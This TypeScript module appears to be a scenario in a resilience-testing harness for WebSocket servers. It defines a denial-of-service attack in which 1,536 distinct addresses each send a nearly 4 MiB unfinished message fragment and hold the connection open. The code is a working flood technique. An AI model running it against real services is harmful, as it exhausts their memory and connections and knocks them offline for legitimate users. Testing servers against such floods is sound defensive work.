import type { Socket } from 'node:net';
import { attackerAddress } from '../addresses';
import { holdToTheEnd, inBatches, sleep, type Attack } from '../attack';
import { TEXT, frameHead, rawWebSocket } from '../raw-upgrade';

const ADDRESSES = 1536;
const FRAGMENT = 4 * 1024 * 1024 - 1024;

export const largeFragmentsMany: Attack = {
  title: `non-final fragments of 4 MiB - 1 KiB, one from each of ${ADDRESSES.toLocaleString('en')} addresses`,
  spread: 'many addresses',
  async run({ url, ready }) {
    const fragment = Buffer.concat([frameHead(TEXT, false, FRAGMENT), Buffer.alloc(FRAGMENT, 'x')]);
    const sockets = (await inBatches(ADDRESSES, 64, async (n) => {
      const socket = await rawWebSocket(url, attackerAddress(n));
      // A backend that stops reading holds the write; the next address goes on after a while all the same.
      if (socket) await Promise.race([new Promise((resolve) => socket.write(fragment, resolve)), sleep(2000)]);
      return socket;
    })).filter((socket): socket is Socket => socket !== null);
    const open = await holdToTheEnd(sockets, ready());
    return { summary: `${sockets.length} of ${ADDRESSES} connections let in, ${open} still open at the end` };
  },
};
